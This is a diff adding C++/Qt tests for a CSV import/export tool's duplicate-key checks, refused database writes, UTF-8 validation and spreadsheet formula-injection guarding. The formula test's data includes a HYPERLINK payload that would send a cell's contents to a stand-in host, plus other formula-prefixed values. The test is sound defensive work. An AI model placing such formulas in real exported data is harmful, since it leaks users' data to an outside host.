@@ -2,11 +2,15 @@
 // with their lines while nothing is written.
 
 #include "AdminRun.h"
+#include "Exchange.h"
 #include "store/Kinds.h"
+#include "store/SqliteFile.h"
 #include "support/Fixture.h"
 #include "support/TestMain.h"
 
 #include <QFile>
+#include <QSqlDatabase>
+#include <QSqlQuery>
 #include <QTemporaryDir>
 #include <QTest>
 
@@ -15,6 +19,8 @@ using testing::admin;
 using testing::Run;
 
 namespace {
+
+using Fields = QMap<QString, QByteArray>; // CSV fields by column
 
 void writeFile(const QString &path, const QByteArray &bytes)
 {
@@ -91,6 +97,16 @@ private Q_SLOTS:
     void entryRulesRefuseARow_data();
     void entryRulesRefuseARow();
     void remarksBlankAndTheDuplicateRule();
+    void duplicateRuleOfEachTable_data();
+    void duplicateRuleOfEachTable();
+    void refusedWriteStopsTheImport_data();
+    void refusedWriteStopsTheImport();
+    void importRefusesFieldsThatAreNoUtf8_data();
+    void importRefusesFieldsThatAreNoUtf8();
+    void exportRefusesValuesThatAreNoText_data();
+    void exportRefusesValuesThatAreNoText();
+    void formulaCellsAreGuarded_data();
+    void formulaCellsAreGuarded();
 };
 
 void ExchangeTest::exportThenImportIntoAnEmptyFileGivesEqualTables()
@@ -276,6 +292,215 @@ void ExchangeTest::remarksBlankAndTheDuplicateRule()
     QVERIFY2(resultRun.exitCode == 0 && resultRun.output.contains(u"     4\tXue \"r1\" repeats the key of line 2"_s),
              qPrintable(resultRun.output));
     QCOMPARE(db.rows(u"select Xue from Results_Table order by rowid"_s), (QList<QStringList>{{u"R1"_s}, {u" R1"_s}}));
+}
+
+// Each table's duplicate rule, from its kind: the key again in other letter case (and, where
+// the entry window trims, with blanks around it) repeats the earlier line.
+void ExchangeTest::duplicateRuleOfEachTable_data()
+{
+    QTest::addColumn<QString>("table");
+    QTest::addColumn<Fields>("again");
+    QTest::addColumn<QString>("reason");
+    QTest::newRow("class") << u"Class_Table"_s << Fields{{u"Grade"_s, " 1a "}, {u"Professional"_s, "BIOLOGY"}}
+                           << u"Grade \" 1a \", Professional \"BIOLOGY\" repeats the key of line 2"_s;
+    QTest::newRow("file") << u"Student_records"_s << Fields{{u"Xue"_s, "s1 "}, {u"tName"_s, " ADA"}}
+                          << u"Xue \"s1 \", tName \" ADA\" repeats the key of line 2"_s;
+    QTest::newRow("course") << u"Curriculum_Table"_s
+                            << Fields{{u"Professional"_s, "biology"}, {u"Grade"_s, "1a"},
+                                                         {u"CourseTitle"_s, " BOTANY"}}
+                            << u"Professional \"biology\", Grade \"1a\", CourseTitle \" BOTANY\" repeats the key of line 2"_s;
+    QTest::newRow("result") << u"Results_Table"_s << Fields{{u"Xue"_s, "s1"}}
+                            << u"Xue \"s1\" repeats the key of line 2"_s;
+    QTest::newRow("payment") << u"Paying_Table"_s << Fields{{u"Grade"_s, " 1A"}, {u"Xue"_s, "s1"}}
+                             << u"Grade \" 1A\", Xue \"s1\" repeats the key of line 2"_s;
+}
+
+void ExchangeTest::duplicateRuleOfEachTable()
+{
+    QFETCH(QString, table);
+    QFETCH(Fields, again);
+    QFETCH(QString, reason);
+    testing::TestDatabase db;
+    QTemporaryDir dir;
+    const QString file = dir.filePath(u"twice.csv"_s);
+    writeFile(file, csvOf(table, {{}, again}));
+    const Run run = admin({u"import"_s, table, file, db.path()});
+    QCOMPARE(run.exitCode, 1);
+    QVERIFY2(run.output.contains(u"     3\t"_s + reason) && run.output.contains(u"1 of 2 rows is bad"_s),
+             qPrintable(run.output));
+    QCOMPARE(db.rows(u"select count(*) from %1"_s.arg(table))[0][0], u"0"_s);
+}
+
+// A write the database refuses for another reason than the row ends the import at once: the
+// rows written before it are taken back and the reason is told, not "rows are bad". The disk
+// is made full by a limit on the file's pages; the lock is held by another connection, and the
+// import waits for it only briefly.
+void ExchangeTest::refusedWriteStopsTheImport_data()
+{
+    QTest::addColumn<bool>("fullDisk");
+    QTest::addColumn<QString>("reason");
+    QTest::newRow("the disk is full") << true << u"is full at line "_s;
+    QTest::newRow("another program writes") << false << u"is in use: another program is writing to it"_s;
+}
+
+void ExchangeTest::refusedWriteStopsTheImport()
+{
+    QFETCH(bool, fullDisk);
+    QFETCH(QString, reason);
+    testing::TestDatabase db;
+    QTemporaryDir dir;
+    const QString file = dir.filePath(u"many.csv"_s);
+    QByteArray text = "Grade,Professional,PeopleNumber,Counsellors,Remarks\r\n";
+    for (int i = 0; i < 3000; ++i)
+        text += "G" + QByteArray::number(i) + ",Biology of the long name " + QByteArray::number(i) + ",30,Ng,remarks\r\n";
+    writeFile(file, text);
+
+    store::SqliteFile holder(db.path());
+    if (!fullDisk)
+        QVERIFY(holder.exec(u"BEGIN IMMEDIATE"_s));
+    ImportOptions options;
+    options.prepareConnection = [&](QSqlDatabase &connection) {
+        QSqlQuery query(connection);
+        if (fullDisk) {
+            QVERIFY(query.exec(u"PRAGMA page_count"_s) && query.next());
+            const qint64 pages = query.value(0).toLongLong();
+            QVERIFY(query.exec(u"PRAGMA max_page_count = %1"_s.arg(pages + 2)));
+        } else {
+            QVERIFY(query.exec(u"PRAGMA busy_timeout = 50"_s));
+        }
+    };
+    QString badRows;
+    const auto imported = importTable(u"Class_Table"_s, file, options, badRows);
+    if (!fullDisk)
+        QVERIFY(holder.exec(u"ROLLBACK"_s));
+    QVERIFY(!imported);
+    QVERIFY2(imported.reason().contains(reason) && imported.reason().contains(u"Nothing was written"_s) &&
+                 !imported.reason().contains(u"bad"_s),
+             qPrintable(imported.reason()));
+    QVERIFY2(badRows.isEmpty(), qPrintable(badRows));
+    QCOMPARE(db.rows(u"select count(*) from Class_Table"_s)[0][0], u"0"_s);
+}
+
+// A field whose bytes are no UTF-8 (a file saved in another encoding, a cut-off character) is
+// named with its line and column; nothing is stored in its place.
+void ExchangeTest::importRefusesFieldsThatAreNoUtf8_data()
+{
+    QTest::addColumn<QByteArray>("field");
+    QTest::addColumn<QString>("bytes");
+    QTest::newRow("a stray byte") << QByteArray("\xC3\x28\xFF") << u"C3 28 FF"_s;
+    QTest::newRow("Latin-1") << QByteArray("Jos\xE9") << u"4A 6F 73 E9"_s;
+    QTest::newRow("an overlong zero") << QByteArray("\xC0\x80") << u"C0 80"_s;
+    QTest::newRow("a surrogate") << QByteArray("\xED\xA0\x80") << u"ED A0 80"_s;
+    QTest::newRow("cut off in quotes") << QByteArray("\"Ng \xE4\xB8\"") << u"4E 67 20 E4 B8"_s;
+}
+
+void ExchangeTest::importRefusesFieldsThatAreNoUtf8()
+{
+    QFETCH(QByteArray, field);
+    QFETCH(QString, bytes);
+    testing::TestDatabase db;
+    QTemporaryDir dir;
+    const QString file = dir.filePath(u"encoded.csv"_s);
+    writeFile(file, csvOf(u"Class_Table"_s, {{{u"Grade"_s, "1B"}}, {{u"Counsellors"_s, field}}}));
+    const Run refused = admin({u"import"_s, u"Class_Table"_s, file, db.path()});
+    QCOMPARE(refused.exitCode, 1);
+    QVERIFY2(refused.output.contains(u"     3\tCounsellors holds bytes that are no UTF-8 text (%1)"_s.arg(bytes)) &&
+                 !refused.output.contains(u"     2\t"_s),
+             qPrintable(refused.output));
+    QCOMPARE(db.rows(u"select count(*) from Class_Table"_s)[0][0], u"0"_s);
+    // With --skip-bad the good row alone is written, and nothing of the bad one.
+    const Run skipped = admin({u"import"_s, u"Class_Table"_s, file, u"--skip-bad"_s, db.path()});
+    QVERIFY2(skipped.exitCode == 0 && skipped.output.contains(u"Imported 1 row into Class_Table. Skipped 1 bad row"_s),
+             qPrintable(skipped.output));
+    QCOMPARE(db.rows(u"select Grade || '/' || hex(Counsellors) from Class_Table"_s),
+             (QList<QStringList>{{u"1B/4E67"_s}}));
+}
+
+// A stored value that is no UTF-8 text cannot be written to a CSV as it is: export names its
+// row and column and writes no file, rather than replacement characters.
+void ExchangeTest::exportRefusesValuesThatAreNoText_data()
+{
+    QTest::addColumn<QString>("value");
+    QTest::addColumn<QString>("named");
+    QTest::newRow("a blob") << u"X'00C328FF'"_s << u"column Counsellors holds bytes, not text (00 C3 28 FF)"_s;
+    QTest::newRow("text no UTF-8") << u"cast(X'41C328FF' as text)"_s
+                                   << u"column Counsellors holds bytes that are no UTF-8 text (41 C3 28 FF)"_s;
+    QTest::newRow("a cut-off character") << u"cast(X'E4B8' as text)"_s
+                                         << u"column Counsellors holds bytes that are no UTF-8 text (E4 B8)"_s;
+}
+
+void ExchangeTest::exportRefusesValuesThatAreNoText()
+{
+    QFETCH(QString, value);
+    QFETCH(QString, named);
+    testing::TestDatabase db;
+    db.exec(u"insert into Class_Table values ('1A', 'Biology', '30', 'Ng', ' ')"_s);
+    db.exec(u"insert into Class_Table values ('1B', 'Biology', '30', %1, ' ')"_s.arg(value));
+    QTemporaryDir dir;
+    const QString target = dir.filePath(u"classes.csv"_s);
+    const Run run = admin({u"export"_s, u"Class_Table"_s, u"--to"_s, target, db.path()});
+    QCOMPARE(run.exitCode, 1);
+    QVERIFY2(run.output.contains(u"Nothing was exported: 1 value of Class_Table is not text in UTF-8"_s) &&
+                 run.output.contains(u"Class_Table row 2 (Grade \"1B\", Professional \"Biology\"), "_s + named),
+             qPrintable(run.output));
+    QVERIFY(!QFile::exists(target));
+}
+
+// What a spreadsheet would run as a formula gets a "'" before it; a plain number does not; a
+// text that begins with "'" keeps its own; import takes back what export added, so the round
+// trip is exact; --raw writes and reads the cells as they are.
+void ExchangeTest::formulaCellsAreGuarded_data()
+{
+    QTest::addColumn<QString>("stored");
+    QTest::addColumn<QByteArray>("cell");    // as export writes it
+    QTest::addColumn<QByteArray>("rawCell"); // as export --raw writes it
+    QTest::newRow("a link") << uR"x(=HYPERLINK("http://x/?"&A1,"click"))x"_s
+                            << QByteArray(R"x("'=HYPERLINK(""http://x/?""&A1,""click"")")x") << QByteArray(R"x("=HYPERLINK(""http://x/?""&A1,""click"")")x");
+    QTest::newRow("plus") << u"+A1"_s << QByteArray("'+A1") << QByteArray("+A1");
+    QTest::newRow("minus") << u"-2+3"_s << QByteArray("'-2+3") << QByteArray("-2+3");
+    QTest::newRow("at") << u"@SUM(1+1)"_s << QByteArray("'@SUM(1+1)") << QByteArray("@SUM(1+1)");
+    QTest::newRow("a tab") << u"\t=1"_s << QByteArray("'\t=1") << QByteArray("\"\t=1\"");
+    QTest::newRow("a carriage return") << u"\r=1"_s << QByteArray("\"'\r=1\"") << QByteArray("\"\r=1\"");
+    QTest::newRow("a dash alone") << u"-"_s << QByteArray("'-") << QByteArray("-");
+    QTest::newRow("a negative number") << u"-50"_s << QByteArray("-50") << QByteArray("-50");
+    QTest::newRow("a signed fraction") << u"+2.5"_s << QByteArray("+2.5") << QByteArray("+2.5");
+    QTest::newRow("a quote before a formula") << u"'=1"_s << QByteArray("''=1") << QByteArray("'=1");
+    QTest::newRow("a quote before a number") << u"'-50"_s << QByteArray("''-50") << QByteArray("'-50");
+    QTest::newRow("quotes alone") << u"''text"_s << QByteArray("''text") << QByteArray("''text");
+    QTest::newRow("a formula sign inside") << u"a=b"_s << QByteArray("a=b") << QByteArray("a=b");
+}
+
+void ExchangeTest::formulaCellsAreGuarded()
+{
+    QFETCH(QString, stored);
+    QFETCH(QByteArray, cell);
+    QFETCH(QByteArray, rawCell);
+    testing::TestDatabase source;
+    source.exec(u"insert into Paying_Table values ('1A', 'S1', 'Ada', 'Bio', '2004-09-01', '2004-09-03', '4800', ?, '0')"_s,
+                {stored});
+    const Run exported = admin({u"export"_s, u"Paying_Table"_s, source.path()});
+    QCOMPARE(exported.exitCode, 0);
+    QVERIFY2(exported.output.contains(u"Exported 1 row of Paying_Table."_s), qPrintable(exported.output));
+    const QByteArray line = "1A,S1,Ada,Bio,2004-09-01,2004-09-03,4800," + cell + ",0\r\n";
+    QCOMPARE(exported.out.toUtf8().split('\n').value(1) + '\n', line);
+
+    QTemporaryDir dir;
+    const QString file = dir.filePath(u"pay.csv"_s);
+    writeFile(file, exported.out.toUtf8());
+    testing::TestDatabase target;
+    const Run imported = admin({u"import"_s, u"Paying_Table"_s, file, target.path()});
+    QVERIFY2(imported.exitCode == 0 && imported.output.contains(u"Imported 1 row into Paying_Table."_s),
+             qPrintable(imported.output));
+    QCOMPARE(target.rows(u"select actualpayment from Paying_Table"_s), (QList<QStringList>{{stored}}));
+
+    // --raw: the cell as stored on the way out, and as it stands on the way in.
+    const Run raw = admin({u"export"_s, u"Paying_Table"_s, u"--raw"_s, source.path()});
+    QCOMPARE(raw.exitCode, 0);
+    QCOMPARE(raw.out.toUtf8().split('\n').value(1) + '\n', "1A,S1,Ada,Bio,2004-09-01,2004-09-03,4800," + rawCell + ",0\r\n");
+    testing::TestDatabase asWritten;
+    QVERIFY(admin({u"import"_s, u"Paying_Table"_s, file, u"--raw"_s, asWritten.path()}).exitCode == 0);
+    const QString guarded = QString::fromUtf8(cell.startsWith('"') ? cell.mid(1, cell.size() - 2).replace("\"\"", "\"") : cell);
+    QCOMPARE(asWritten.rows(u"select actualpayment from Paying_Table"_s), (QList<QStringList>{{guarded}}));
 }
 
 VELMORA_TEST(ExchangeTest)
